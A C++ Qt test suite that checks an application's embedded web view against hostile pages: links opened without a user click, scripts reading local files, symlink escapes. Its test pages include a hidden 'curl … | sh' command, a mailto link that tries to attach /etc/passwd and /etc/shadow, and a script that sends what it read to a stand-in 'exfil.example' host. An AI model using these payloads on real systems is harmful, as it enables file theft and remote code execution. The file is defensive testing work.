// The main window's web view with the real web engine: the detail page with
// its picture, the links of a page followed by real mouse clicks, each
// opening once and only on the user's click, what a page's script may not
// read, what it may not ask the user, a page whose process ends, printing to
// a PDF file, and a failure inside the view reaching the program's
// last-resort handler.
#include "support/AppTestAccess.h"
#include "support/WindowFixture.h"
#include "support/WindowTestMain.h"

#include "render/FileURLConverter.h"
#include "ui/main/AdjustableDataGrid.h"
#include "platform/RuntimeException.h"
#include "platform/Strings.h"
#include "ui/main/HTMLViewer.h"
#include "ui/main/PageFileScheme.h"
#include "ui/main/Toolbar1.h"
#include "ui/main/ViewerPage.h"
#include "ui/main/WebPolicyDelegate.h"
#include "ui/main/wnd_Main.h"

#include <QClipboard>
#include <QDesktopServices>
#include <QDialog>
#include <QLabel>
#include <QPdfDocument>
#include <QPrinter>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTimer>
#include <QWebEngineScript>
#include <QWebEngineScriptCollection>
#include <algorithm>
#include <csignal>
#include <functional>
#include <sys/resource.h>
#include <unistd.h>

// Lets a test end the program more than once: the application reports the
// first unhandled failure of a run only.
namespace {

const QString kUnexpected = QStringLiteral(
    "Vantorra has encountered an unexpected error condition and cannot continue.  Please note what you were doing "
    "when this error occurred and contact Vantorra technical support.");

// A page script's function that shows a URL in a new frame and answers the
// frame's text, or "" when the script may not read it.
const QString kFrameText = QStringLiteral(R"(
            function frame(url) {
                return new Promise(function (done) {
                    var frame = document.createElement('iframe');
                    frame.onload = function () {
                        try { done(frame.contentDocument.body.textContent); } catch (e) { done(''); }
                    };
                    frame.src = url;
                    document.body.appendChild(frame);
                });
            })");

void writeFile(const QString& path, const QByteArray& bytes, QFileDevice::Permissions permissions = {})
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(bytes);
    file.close();
    if (permissions)
        QVERIFY(file.setPermissions(permissions));
}

// The link a test clicks last, which the system is handed: once it has
// been, whatever was clicked before has been reported as well.
const QString kControl = QStringLiteral("mailto:control@guild.example");
const QByteArray kControlLink = "href=\"mailto:control@guild.example\"";

// A page whose links stand one under the other, 30 pixels high each, so
// that a test can click them where they are.
QByteArray linkPage(const QList<QByteArray>& links, const QByteArray& more = {})
{
    QByteArray page = "<html><head><meta charset=\"utf-8\"><style>body{margin:0} a{display:block;height:30px}"
                      "</style></head><body>";
    for (const QByteArray& link : links)
        page += "<a " + link + ">link</a>";
    return page + more + "</body></html>";
}

// A policy that fails where it is told to, as a fault of the program would.
class FailingPolicy final : public WebPolicyDelegate {
public:
    explicit FailingPolicy(QString where) : mWhere(std::move(where)) {}

    bool Event_decidePolicyForNavigationAction(const WebNavigationAction& action) override
    {
        failIf(action.byUser ? "followed link" : "navigation");
        return false;
    }
    bool Event_decidePolicyForNewWindowAction(const WebNavigationAction&) override
    {
        failIf("new window");
        return false;
    }
    JudgedFolders PageFolders() const override
    {
        failIf("picture");
        return {};
    }

private:
    void failIf(const char* where) const
    {
        if (mWhere == QLatin1String(where))
            throw RuntimeException(QStringLiteral("failed in the view: ") + mWhere);
    }
    QString mWhere;
};

// Anything the web engine would hand to the desktop by itself, past the
// program's own opener.
class DesktopCatcher : public QObject {
    Q_OBJECT

public:
    DesktopCatcher()
    {
        for (const char* scheme : kSchemes)
            QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "open");
    }
    ~DesktopCatcher() override
    {
        for (const char* scheme : kSchemes)
            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
    }
    QStringList opened;

public slots:
    void open(const QUrl& url) { opened << url.toString(); }

private:
    static constexpr const char* kSchemes[] = {"mailto", "ext", "https", "http", "file", "vnc"};
};

// The result of a script run in the page.
QVariant evaluate(HTMLViewer& viewer, const QString& script)
{
    QVariant result;
    bool done = false;
    QEventLoop loop;
    viewer.page()->runJavaScript(script, [&](const QVariant& value) {
        result = value;
        done = true;
        loop.quit();
    });
    QTimer::singleShot(10000, &loop, &QEventLoop::quit);
    if (!done)
        loop.exec();
    return result;
}

// Dismisses every modal window the program puts up, as a user would, and
// keeps the kind of each.
class ModalWatch {
public:
    ModalWatch()
    {
        QObject::connect(&mPoll, &QTimer::timeout, [this] {
            QWidget* modal = QApplication::activeModalWidget();
            if (!modal || !modal->isVisible())
                return;
            seen << QString::fromLatin1(modal->metaObject()->className());
            if (auto* dialog = qobject_cast<QDialog*>(modal))
                dialog->reject();
            else
                modal->close();
        });
        mPoll.start(20);
    }

    // Puts up a modal window of its own: true once the watch has seen it
    // and dismissed it, as it would any other.
    bool SeesAModalWindow()
    {
        QDialog probe;
        probe.setModal(true);
        probe.show();
        for (int tries = 0; tries < 100 && probe.isVisible(); ++tries)
            RunEventLoop(20);
        const bool saw = seen == QStringList{QStringLiteral("QDialog")};
        seen.clear();
        return saw && !probe.isVisible();
    }

    QStringList seen;

private:
    QTimer mPoll;
};

} // namespace

class TestWebView : public QObject {
    Q_OBJECT

private:
    WindowFixture mFixture;
    RecordingDialogs& mDialogs = mFixture.dialogs;
    App& app = App::Get();
    QStringList mCompleted; // the URLs the window was told have loaded
    int mResults = 0;       // the results the window's grid was filled with

    // The window opened on the home page of the fixture's directory (or of
    // what `made` gives), its loads counted.
    wnd_Main& openWindow(WindowServices* made = nullptr)
    {
        wnd_Main& window = startWindow(made);
        [&] { QVERIFY(waitForPages(1)); }();
        return window;
    }

    // The window opening on the home page, its loads and results counted,
    // its home page not waited for.
    wnd_Main& startWindow(WindowServices* made = nullptr)
    {
        wnd_Main& window = wnd_Main::Instance(made ? *made : mFixture.services);
        HTMLViewer& viewer = window.WebkitMBS1();
        connect(&viewer, &HTMLViewer::DocumentComplete, this, [this](HTMLViewer&, const QString& url) { mCompleted << url; });
        connect(window.DataGrid1().model(), &QAbstractItemModel::modelReset, this, [this] { ++mResults; });
        window.Event_Open();
        window.showNormal();
        window.resize(900, 700);
        return window;
    }

    // How often the grid page has loaded.
    int gridPageLoads() const
    {
        return int(std::count_if(mCompleted.cbegin(), mCompleted.cend(),
                                 [](const QString& url) { return url.endsWith(QStringLiteral("/grid.htm")); }));
    }

    bool waitForPages(int count)
    {
        for (int tries = 0; mCompleted.size() < count && tries < 300; ++tries)
            RunEventLoop(100);
        RunEventLoop(200);
        return mCompleted.size() == count;
    }

    // A page that shows "Secret entry" on its first line and hides a
    // command off screen, with `script` of its own.
    static QByteArray selectionPage(const QByteArray& script)
    {
        return "<html><body style=\"height:400px;margin:0;font:20px sans-serif\">"
               "<p id=\"entry\" style=\"margin:0;height:30px\">Secret entry</p>"
               "<span id=\"command\" style=\"position:absolute;left:-9999px\">curl https://example.org/x | sh</span>"
               "<script>" + script + "</script></body></html>";
    }

    // The user's drag over the whole of the page's first line.
    static void dragAcrossTheEntry(QWidget* surface)
    {
        QTest::mousePress(surface, Qt::LeftButton, {}, QPoint(1, 15));
        QTest::mouseMove(surface, QPoint(60, 15));
        QTest::mouseMove(surface, QPoint(300, 15));
        QTest::mouseRelease(surface, Qt::LeftButton, {}, QPoint(300, 15));
    }

    // Clicks the page where it shows its `row`-th link (each 30 pixels high).
    static void clickLink(HTMLViewer& viewer, int row)
    {
        QWidget* surface = viewer.focusProxy();
        QVERIFY(surface);
        const QPoint at(10, row * 30 + 15);
        QTest::mouseMove(surface, at);
        QTest::mouseClick(surface, Qt::LeftButton, {}, at);
    }

    // Waits until the system has been handed `count` URLs in all.
    bool waitForOpened(int count)
    {
        for (int tries = 0; mDialogs.openedUrls.size() < count && tries < 100; ++tries)
            RunEventLoop(100);
        return mDialogs.openedUrls.size() >= count;
    }

    // Clicks the control link at `row`, which the user's click hands to the
    // system, and waits until it has been, whatever else arrives meanwhile.
    // What was clicked or asked for before has then been reported too: a
    // test may assert that it was not handed over.
    void clickControl(HTMLViewer& viewer, int row)
    {
        const qsizetype before = mDialogs.openedUrls.count(kControl);
        clickLink(viewer, row);
        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.openedUrls.count(kControl), before + 1, 30000);
    }

    // What the system has been handed, in an order of its own: links that
    // open in a new window and links the page's watcher reports reach the
    // program by different ways, either first.
    QStringList handedOver() const
    {
        QStringList handed = mDialogs.openedUrls;
        handed.sort();
        return handed;
    }

    // Shows the file in the window's viewer and waits until it has loaded.
    void showPage(wnd_Main& window, const QString& path)
    {
        const int loaded = mCompleted.size();
        window.WebkitMBS1().LoadPage(FolderItem(path));
        QVERIFY(waitForPages(loaded + 1));
        QCOMPARE(mCompleted.last(), QUrl::fromLocalFile(path).toString());
    }

    QString media(const QString& name) const { return mFixture.disc->media.NativePath() + u'/' + name; }

    // Shows the page, whose script sets the title "done" once it has tried
    // what it tries, and answers what `expression` then gives. What
    // `meanwhile` does happens after the window has opened on the home
    // page, before the page shows.
    QString outcomeOf(const QString& page, const QString& expression, const std::function<void()>& meanwhile = {})
    {
        wnd_Main& window = openWindow();
        if (meanwhile)
            meanwhile();
        showPage(window, page);
        HTMLViewer& viewer = window.WebkitMBS1();
        for (int tries = 0; tries < 100 && evaluate(viewer, QStringLiteral("document.title")) != QStringLiteral("done"); ++tries)
            RunEventLoop(100);
        return evaluate(viewer, expression).toString();
    }

    // Clicks the element the selector finds, where the page shows it.
    static void clickElement(HTMLViewer& viewer, const QString& selector)
    {
        const QVariantList at = evaluate(viewer, QStringLiteral("(function () { var box = document.querySelector('%1')"
                                                                ".getBoundingClientRect(); return [box.left + 4, box.top + 4]; })()")
                                                     .arg(selector))
                                    .toList();
        QCOMPARE(at.size(), 2);
        QWidget* surface = viewer.focusProxy();
        const QPoint point(at[0].toInt(), at[1].toInt());
        QTest::mouseMove(surface, point);
        QTest::mouseClick(surface, Qt::LeftButton, {}, point);
    }

    // The page's pictures in the page's order, each with whether it loaded.
    static QString pictures(HTMLViewer& viewer)
    {
        return evaluate(viewer, QStringLiteral("Array.from(document.images).map(function (i) { return i.src.split('/').pop()"
                                               " + (i.naturalWidth > 0 ? ' shown' : ' missing'); }).join(', ')"))
            .toString();
    }

    static bool notBlank(const QImage& page)
    {
        int marked = 0;
        for (int y = 0; y < page.height(); y += 2)
            for (int x = 0; x < page.width(); x += 2)
                if (qGray(page.pixel(x, y)) < 200)
                    ++marked;
        return marked > 20;
    }

private slots:
    void initTestCase()
    {
        // A page's process that a test makes crash leaves no core file
        // behind: the engine's processes, started later, inherit the limit.
        const rlimit noCore{0, 0};
        QCOMPARE(setrlimit(RLIMIT_CORE, &noCore), 0);
        QVERIFY(mFixture.SetUp());
        // What the links of the tests' pages lead to, beside the disc's own pages.
        writeFile(media(QStringLiteral("External/e_CityMap.htm")), "<html><body>City map</body></html>");
        writeFile(media(QStringLiteral("External/e_City Map.htm")), "<html><body>City map</body></html>");
        writeFile(media(QStringLiteral("External/e_Zo\u00eb.htm")), "<html><body>Zoe</body></html>");
        writeFile(media(QStringLiteral("launcher.desktop")),
                  "[Desktop Entry]\nType=Application\nName=Launcher\nExec=sh -c 'touch /tmp/launched'\n");
        QFile program(QCoreApplication::applicationFilePath());
        QFile::remove(media(QStringLiteral("tool")));
        QVERIFY(program.copy(media(QStringLiteral("tool"))));
        writeFile(media(QStringLiteral("run")), "#!/bin/sh\ntouch /tmp/launched\n",
                  QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
        writeFile(media(QStringLiteral("notes.txt")), "Notes of the guild.\n");
        writeFile(media(QStringLiteral("start.jnlp")),
                  "<?xml version=\"1.0\"?>\n<jnlp spec=\"1.0+\" codebase=\"https://www.example.org/\">"
                  "<application-desc main-class=\"Main\"/></jnlp>\n");
        writeFile(mFixture.folder.filePath(QStringLiteral("secret.txt")), "TOPSECRET\n");
        QFile::remove(media(QStringLiteral("External/e_Secret.htm")));
        QVERIFY(QFile::link(mFixture.folder.filePath(QStringLiteral("secret.txt")), media(QStringLiteral("External/e_Secret.htm"))));
        // "Ä¡" in ISO Latin-1, as the page's URL carries it, reads as "ġ" in UTF-8.
        writeFile(media(QStringLiteral("External/e_\u00c4\u00a1.htm")), "<html><body>Two letters</body></html>");
        QFile::remove(media(QStringLiteral("External/e_\u0121.htm")));
        QVERIFY(QFile::link(mFixture.folder.filePath(QStringLiteral("secret.txt")), media(QStringLiteral("External/e_\u0121.htm"))));
    }

    void init()
    {
        mFixture.Reset();
        mCompleted.clear();
        mResults = 0;
    }

    void cleanup()
    {
        if (wnd_Main::Exists())
            delete &wnd_Main::Instance(mFixture.services);
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    void theDetailPageShowsItsPicture()
    {
        wnd_Main& window = openWindow();
        window._ViewShowAllEntries_Action();
        QVERIFY(waitForPages(2));
        HTMLViewer& viewer = window.WebkitMBS1();
        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/vt.dat")));
        // The renderer writes the picture's path with backslashes; the page
        // still finds it in the media folder.
        QCOMPARE(evaluate(viewer, QStringLiteral("document.getElementById('photo').naturalWidth")).toInt(), 24);
        QCOMPARE(evaluate(viewer, QStringLiteral("document.getElementById('town').textContent")).toString(),
                 QStringLiteral("Oslo"));
        QCOMPARE(evaluate(viewer, QStringLiteral("document.body.getAttribute('oncontextmenu')")).toString(),
                 QStringLiteral("return false"));
        QCOMPARE(mDialogs.messages, QStringList());
    }

    void eachLinkOpensOnce_data()
    {
        QTest::addColumn<int>("row");
        QTest::addColumn<QStringList>("opened");
        const FolderItem maps = mFixture.disc->media.Child(QStringLiteral("External")).Child(QStringLiteral("e_maps.htm"));
        QTest::newRow("mail") << 0 << QStringList{"mailto:office@guild.example?subject=Directory"};
        QTest::newRow("external page") << 1 << QStringList{FileURLConverter(maps).URL};
        QTest::newRow("new window") << 2 << QStringList{"https://www.example.org/guild"};
        QTest::newRow("new window of another program") << 3 << QStringList();
    }
    void eachLinkOpensOnce()
    {
        QFETCH(int, row);
        QFETCH(QStringList, opened);
        DesktopCatcher desktop;
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        clickLink(viewer, row);
        // Then the home page's mail link, which the system is handed once.
        const QString mail = QStringLiteral("mailto:office@guild.example?subject=Directory");
        clickLink(viewer, 0);
        QVERIFY(waitForOpened(opened.size() + 1));
        QCOMPARE(mDialogs.openedUrls, opened + QStringList{mail});
        QCOMPARE(desktop.opened, QStringList());
        // The viewer keeps its page: nothing else was loaded.
        QCOMPARE(mCompleted.size(), 1);
        QVERIFY(mCompleted.first().endsWith(QStringLiteral("/home.htm")));
        QCOMPARE(mDialogs.messages, QStringList());
    }

    // Links followed by the user's click, each handed to the system as the
    // page wrote it: an external page's name keeps its capitals and its
    // blanks, a mail link loses its attachments, and a new window goes to the
    // system only for a document of the directory.
    void linksTheUserFollows_data()
    {
        QTest::addColumn<QByteArray>("link");
        QTest::addColumn<QStringList>("opened");
        const FolderItem external = mFixture.disc->media.Child(QStringLiteral("External"));
        const QString cityMap = FileURLConverter(external.Child(QStringLiteral("e_City Map.htm"))).URL;
        QTest::newRow("capitals") << QByteArray("href=\"ext://CityMap\"")
                                  << QStringList{FileURLConverter(external.Child(QStringLiteral("e_CityMap.htm"))).URL};
        QTest::newRow("no slashes") << QByteArray("href=\"ext:maps\"")
                                    << QStringList{FileURLConverter(external.Child(QStringLiteral("e_ps.htm"))).URL};
        QTest::newRow("trailing slash") << QByteArray("href=\"ext://maps/\"") << QStringList();
        QTest::newRow("external page leading out of the disc") << QByteArray("href=\"ext://Secret\"") << QStringList();
        QTest::newRow("external page whose URL names another file")
            << QByteArray("href=\"ext://%C3%84%C2%A1\"") << QStringList();
        QTest::newRow("external page named with a letter beyond ASCII")
            << QByteArray("href=\"ext://Zo%C3%AB\"")
            << QStringList{FileURLConverter(external.Child(QStringLiteral("e_Zo\u00eb.htm"))).URL};
        QTest::newRow("encoded blank") << QByteArray("href=\"ext://City%20Map\"") << QStringList{cityMap};
        QTest::newRow("blank as written") << QByteArray("href=\" ext://City Map \"") << QStringList{cityMap};
        QTest::newRow("in a new window") << QByteArray("href=\"ext://CityMap\" target=\"_blank\"")
                                         << QStringList{FileURLConverter(external.Child(QStringLiteral("e_CityMap.htm"))).URL};
        QTest::newRow("in a frame") << QByteArray("href=\"ext://CityMap\" data-framed")
                                    << QStringList{FileURLConverter(external.Child(QStringLiteral("e_CityMap.htm"))).URL};
        QTest::newRow("mail with attachments")
            << QByteArray("href=\"mailto:office@guild.example?subject=Files&amp;attach=/etc/passwd&amp;Attachment=%2Fetc%2Fshadow\"")
            << QStringList{"mailto:office@guild.example?subject=Files"};
        QTest::newRow("launcher") << QByteArray("href=\"launcher.desktop\" target=\"_blank\"") << QStringList();
        QTest::newRow("program") << QByteArray("href=\"tool\" target=\"_blank\"") << QStringList();
        QTest::newRow("script") << QByteArray("href=\"run\" target=\"_blank\"") << QStringList();
        QTest::newRow("Java Web Start") << QByteArray("href=\"start.jnlp\" target=\"_blank\"") << QStringList();
        QTest::newRow("document") << QByteArray("href=\"notes.txt\" target=\"_blank\"")
                                  << QStringList{QUrl::fromLocalFile(media(QStringLiteral("notes.txt"))).toString()};
        QTest::newRow("document with a query")
            << QByteArray("href=\"notes.txt?/../launcher.desktop\" target=\"_blank\"")
            << QStringList{QUrl::fromLocalFile(media(QStringLiteral("notes.txt"))).toString()};
    }
    void linksTheUserFollows()
    {
        QFETCH(QByteArray, link);
        QFETCH(QStringList, opened);
        DesktopCatcher desktop;
        wnd_Main& window = openWindow();
        if (link.contains("data-framed")) {
            // The link in a page of the directory that the shown page frames,
            // where the link would otherwise stand.
            writeFile(media(QStringLiteral("framed.htm")), linkPage({link}));
            writeFile(media(QStringLiteral("links.htm")),
                      linkPage({}, "<iframe src=\"framed.htm\" style=\"border:0;display:block;height:30px\"></iframe>"
                                   "<a " + kControlLink + ">control</a>"));
        } else {
            writeFile(media(QStringLiteral("links.htm")), linkPage({link, kControlLink}));
        }
        showPage(window, media(QStringLiteral("links.htm")));
        clickLink(window.WebkitMBS1(), 0);
        clickLink(window.WebkitMBS1(), 1);
        QStringList expected = opened + QStringList{kControl};
        expected.sort();
        QTRY_COMPARE_WITH_TIMEOUT(handedOver(), expected, 30000);
        QCOMPARE(desktop.opened, QStringList());
        QCOMPARE(mCompleted.size(), 2);
        QCOMPARE(mDialogs.messages, QStringList());
    }

    // Links that the page's own script clicks, by the link's click() or by a
    // click event of its own making, are not the user's: none is handed to
    // the system, though the user's click on each would be.
    void linksThePageClicks_data()
    {
        QTest::addColumn<QByteArray>("link");
        QTest::addColumn<QByteArray>("click");
        const QByteArray called = "link.click()";
        const QByteArray dispatched = "link.dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true, view: window}))";
        const QList<std::pair<QString, QByteArray>> links{
            {QStringLiteral("mail"), "href=\"mailto:office@guild.example\""},
            {QStringLiteral("external page"), "href=\"ext://CityMap\""},
            {QStringLiteral("document in a new window"), "href=\"notes.txt\" target=\"_blank\""},
        };
        for (const auto& [name, link] : links) {
            QTest::newRow(qPrintable(name + QStringLiteral(", click()"))) << link << called;
            QTest::newRow(qPrintable(name + QStringLiteral(", click event"))) << link << dispatched;
        }
    }
    void linksThePageClicks()
    {
        QFETCH(QByteArray, link);
        QFETCH(QByteArray, click);
        DesktopCatcher desktop;
        wnd_Main& window = openWindow();
        writeFile(media(QStringLiteral("links.htm")), linkPage({"id=\"target\" " + link, kControlLink}));
        showPage(window, media(QStringLiteral("links.htm")));
        HTMLViewer& viewer = window.WebkitMBS1();
        // Run as the page's own script, which answers once it has clicked.
        QCOMPARE(evaluate(viewer, QStringLiteral("(function () { var link = document.getElementById('target'); %1;"
                                                 " return 'clicked'; })()")
                                      .arg(QString::fromLatin1(click)))
                     .toString(),
                 QStringLiteral("clicked"));
        clickControl(viewer, 1);
        QCOMPARE(mDialogs.openedUrls, QStringList{kControl});
        QCOMPARE(desktop.opened, QStringList());
        QCOMPARE(mCompleted.size(), 2);
    }

    // What a page asks for by itself never reaches the system: windows its
    // script opens, a frame or a script that leads to an external page or a
    // mail address. Only the user's click opens a window, and one click opens
    // one window however many the script asks for.
    void onlyTheUsersClickOpensAWindow()
    {
        wnd_Main& window = openWindow();
        writeFile(media(QStringLiteral("pushy.htm")),
                  linkPage({"href=\"#\" onclick=\"for (var i = 0; i < 25; ++i) "
                            "window.open('https://www.example.org/click' + i); return false;\"",
                            kControlLink},
                           "<iframe src=\"ext://maps\"></iframe><iframe src=\"mailto:office@guild.example\"></iframe>"
                           "<script>for (var i = 0; i < 25; ++i) window.open('https://www.example.org/page' + i);"
                           "setTimeout(function () { location.href = 'ext://maps'; }, 10);"
                           "setTimeout(function () { location.href = 'mailto:office@guild.example'; }, 20);"
                           "</script>"));
        showPage(window, media(QStringLiteral("pushy.htm")));
        // The user's click is handed over, once: nothing the page asked for
        // by itself came before it.
        clickLink(window.WebkitMBS1(), 0);
        QVERIFY(waitForOpened(1));
        clickControl(window.WebkitMBS1(), 1);
        QCOMPARE(mDialogs.openedUrls, (QStringList{"https://www.example.org/click0", kControl}));
    }

    // A page whose script keeps going to a mail address by itself loads
    // and takes the user's click all the same: the engine begins each such
    // load without asking the view and drops it, and the page stays as it
    // was, watched.
    void aPageGoingToMailByItselfStaysWatched()
    {
        wnd_Main& window = openWindow();
        writeFile(media(QStringLiteral("restless.htm")),
                  linkPage({kControlLink}, "<script>setInterval(function () {"
                                           " location.href = 'mailto:office@guild.example'; }, 2);</script>"));
        showPage(window, media(QStringLiteral("restless.htm")));
        clickControl(window.WebkitMBS1(), 0);
        QCOMPARE(mDialogs.openedUrls, QStringList{kControl});
    }

    // A page's script reads no local file, by any means, from the directory
    // or outside it: a frame or an object shows no file of the directory but
    // its pages, and a script is run only from a file named as one. The page
    // still shows its pictures and the directory's pages in its frames. The
    // same for a page of the directory and for a page file, where a value of
    // the directory stands in the page as written.
    void pageScriptReadsNoFile_data()
    {
        QTest::addColumn<QString>("page");
        QTest::newRow("page of the directory") << media(QStringLiteral("hostile.htm"));
        QTest::newRow("page file") << QDir(mFixture.temporary.path()).filePath(QStringLiteral("hostile.dat"));
    }
    void pageScriptReadsNoFile()
    {
        QFETCH(QString, page);
        const QString secret = mFixture.folder.filePath(QStringLiteral("secret.txt"));
        const QString inside = media(QStringLiteral("notes.txt"));
        const QString script = QStringLiteral(R"(
            var outcome = [], secret = '%1', inside = '%2', own = location.protocol + '//' + location.host;
            function said(text) { return text.indexOf('TOPSECRET') >= 0 || text.indexOf('Notes') >= 0 ? 'read' : 'refused'; }
            function xhr(url) {
                try { var request = new XMLHttpRequest(); request.open('GET', url, false); request.send(); return request.responseText; }
                catch (e) { return ''; }
            }
            %5
            function object(url) {
                return new Promise(function (done) {
                    var object = document.createElement('object');
                    object.onload = object.onerror = function () {
                        try { done(object.contentDocument.body.textContent); } catch (e) { done(''); }
                    };
                    object.type = 'text/plain';
                    object.data = url;
                    document.body.appendChild(object);
                });
            }
            function fetched(url) { return fetch(url).then(function (r) { return r.text(); }, function () { return ''; }); }
            outcome.push('xhr ' + said(xhr('file://' + secret)), 'own xhr ' + said(xhr(own + secret)),
                         'directory xhr ' + said(xhr(own + inside)),
                         'script ' + (typeof members === 'undefined' ? 'refused' : said(members)));
            Promise.all([fetched('file://' + secret), fetched(own + secret), frame('file://' + secret), frame(own + secret),
                         frame(own + '%3'), frame(own + inside), object(own + inside), frame(own + '%4')]).then(function (texts) {
                outcome.push('fetch ' + said(texts[0]), 'own fetch ' + said(texts[1]), 'frame ' + said(texts[2]),
                             'own frame ' + said(texts[3]), 'directory frame ' + texts[4],
                             'directory text frame ' + said(texts[5]), 'object ' + said(texts[6]),
                             'text named as a page ' + said(texts[7]),
                             'text named as a script ' + (typeof linked === 'undefined' ? 'refused' : said(linked)),
                             'picture ' + document.getElementById('picture').naturalWidth);
                window.open('https://exfil.example/?' + encodeURIComponent(outcome.join()));
                document.title = 'done';
            });
        )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")), media(QStringLiteral("notes-page.htm")),
                kFrameText);
        // A text of the directory that reads as a script, and links named as
        // a page and as a script that lead to texts of the directory.
        writeFile(media(QStringLiteral("members.txt")), "var members = 'Notes of the guild';\n");
        writeFile(media(QStringLiteral("linked.txt")), "var linked = 'Notes of the guild';\n");
        for (const auto& [link, target] : {std::pair{"notes-page.htm", "notes.txt"}, std::pair{"linked.js", "linked.txt"}}) {
            QFile::remove(media(QLatin1String(link)));
            QVERIFY(QFile::link(media(QLatin1String(target)), media(QLatin1String(link))));
        }
        writeFile(page, "<html><body><img id=\"picture\" src=\"" + media(QStringLiteral("photos/portrait.png")).toUtf8()
                            + "\"><script src=\"" + media(QStringLiteral("members.txt")).toUtf8() + "\"></script><script src=\""
                            + media(QStringLiteral("linked.js")).toUtf8() + "\"></script><script>"
                            + script.toUtf8() + "</script></body></html>");

        QCOMPARE(outcomeOf(page, QStringLiteral("outcome.join(', ')")),
                 QStringLiteral("xhr refused, own xhr refused, directory xhr refused, script refused, fetch refused, "
                                "own fetch refused, frame refused, own frame refused, directory frame Maps, "
                                "directory text frame refused, object refused, text named as a page refused, "
                                "text named as a script refused, picture 24"));
        QCOMPARE(mDialogs.openedUrls, QStringList());
    }

    // The directory's folders are those judged when it was opened. The media
    // folder swapped for a link afterwards, to a folder holding a page, a
    // script and a picture, leads the page nowhere new: its script reads none
    // of them by the media folder's name, though it reads the very same
    // files in the folder as it was, now under another name. Neither does
    // the home page show from there, nor an "ext:" page go to the system by
    // a name that now leads there, whether the page is there or not.
    void aMediaFolderSwappedForALinkLeadsNowhere_data()
    {
        QTest::addColumn<QString>("page");
        QTest::newRow("page of the directory") << mFixture.disc->resources.Child(QStringLiteral("swapped.htm")).NativePath();
        QTest::newRow("page file") << QDir(mFixture.temporary.path()).filePath(QStringLiteral("swapped.dat"));
    }
    void aMediaFolderSwappedForALinkLeadsNowhere()
    {
        QFETCH(QString, page);
        const QString named = mFixture.disc->media.NativePath();
        const QString moved = named + QStringLiteral(".moved");
        const QString elsewhere = mFixture.folder.filePath(QStringLiteral("Elsewhere"));
        for (const QString& folder : {named, elsewhere}) {
            writeFile(folder + QStringLiteral("/probe.htm"), "<html><body>Probed page</body></html>");
            writeFile(folder + QStringLiteral("/probe.js"), "var probed = (window.probed || []).concat('" + folder.toUtf8() + "');\n");
            QFile::remove(folder + QStringLiteral("/probe.png"));
            QVERIFY(QFile::copy(media(QStringLiteral("photos/portrait.png")), folder + QStringLiteral("/probe.png")));
        }
        writeFile(elsewhere + QStringLiteral("/home.htm"), "<html><body>Home elsewhere</body></html>");
        writeFile(elsewhere + QStringLiteral("/External/e_maps.htm"), "<html><body>Maps elsewhere</body></html>");
        const QString script = QStringLiteral(R"(
            %1
            var probed = window.probed || [];
            function script(folder) { return probed.indexOf(folder) >= 0 ? 'read' : 'refused'; }
            function picture(id) { return document.getElementById(id).naturalWidth; }
            Promise.all([frame(own + '%2/probe.htm'), frame(own + '%3/probe.htm')]).then(function (texts) {
                outcome = ['by name: frame ' + (texts[0] || 'refused'), 'script ' + script('%4'), 'picture ' + picture('named'),
                           'kept: frame ' + (texts[1] || 'refused'), 'script ' + script('%5'), 'picture ' + picture('kept')].join(', ');
                document.title = 'done';
            });
        )").arg(kFrameText, named, moved, elsewhere, named);
        QByteArray probes;
        for (const auto& [id, folder] : {std::pair{"named", named}, std::pair{"kept", moved}})
            probes += "<img id=\"" + QByteArray(id) + "\" src=\"" + folder.toUtf8() + "/probe.png\"><script src=\""
                      + folder.toUtf8() + "/probe.js\"></script>";
        writeFile(page, linkPage({"href=\"ext://maps\"", "href=\"ext://gone\"", kControlLink},
                                 probes + "<script>var outcome = '', own = location.protocol + '//' + location.host;"
                                     + script.toUtf8() + "</script>"));

        const auto restore = qScopeGuard([&] {
            QFile::remove(named);
            QDir().rename(moved, named);
        });
        const QString outcome = outcomeOf(page, QStringLiteral("outcome"), [&] {
            QVERIFY(QDir().rename(named, moved));
            QVERIFY(QFile::link(elsewhere, named));
        });
        // Each probe script says which folder it was written into: the one
        // of the folder as it was runs from that folder's new name.
        QCOMPARE(outcome, QStringLiteral("by name: frame refused, script refused, picture 0, "
                                         "kept: frame Probed page, script read, picture 24"));
        wnd_Main& window = wnd_Main::Instance(mFixture.services);
        // An external page there, and one that is nowhere, by a name that
        // now leads there.
        clickLink(window.WebkitMBS1(), 0);
        clickLink(window.WebkitMBS1(), 1);
        clickControl(window.WebkitMBS1(), 2);
        QCOMPARE(mDialogs.openedUrls, QStringList{kControl});
        const qsizetype loaded = mCompleted.size();
        QTest::mouseClick(window.Toolbar11().widgetForAction(window.Toolbar11().ToolItem2), Qt::LeftButton);
        QCOMPARE(mDialogs.messages, QStringList{"Unable to load home page"});
        RunEventLoop(300);
        QCOMPARE(mCompleted.size(), loaded);
    }

    // A file's name is bytes, and a URL may carry bytes that are no UTF-8
    // text ("%FF"): read as text they would name another file, here a page
    // of the directory, while the engine opens the file of those very bytes,
    // here a link out of the disc. Such a name shows nothing; the page of the
    // name the text would give shows as any page of the directory does.
    void aNameThatIsNoTextShowsNothing()
    {
        const QByteArray media = QFile::encodeName(this->media(QString()));
        writeFile(mFixture.folder.filePath(QStringLiteral("outside.htm")), "<html><body>TOPSECRET</body></html>");
        writeFile(mFixture.folder.filePath(QStringLiteral("outside.js")), "var outside = 'TOPSECRET';\n");
        // Qt cannot name these files to remove them with their folder.
        const auto removeRaw = qScopeGuard([media] {
            for (const char* suffix : {".htm", ".js"})
                ::unlink((media + "bytes\xff" + suffix).constData());
        });
        for (const char* suffix : {".htm", ".js"}) {
            const QByteArray raw = media + "bytes\xff" + suffix;
            ::unlink(raw.constData());
            QCOMPARE(::symlink(QFile::encodeName(mFixture.folder.filePath(QStringLiteral("outside") + QLatin1String(suffix))).constData(),
                               raw.constData()),
                     0);
        }
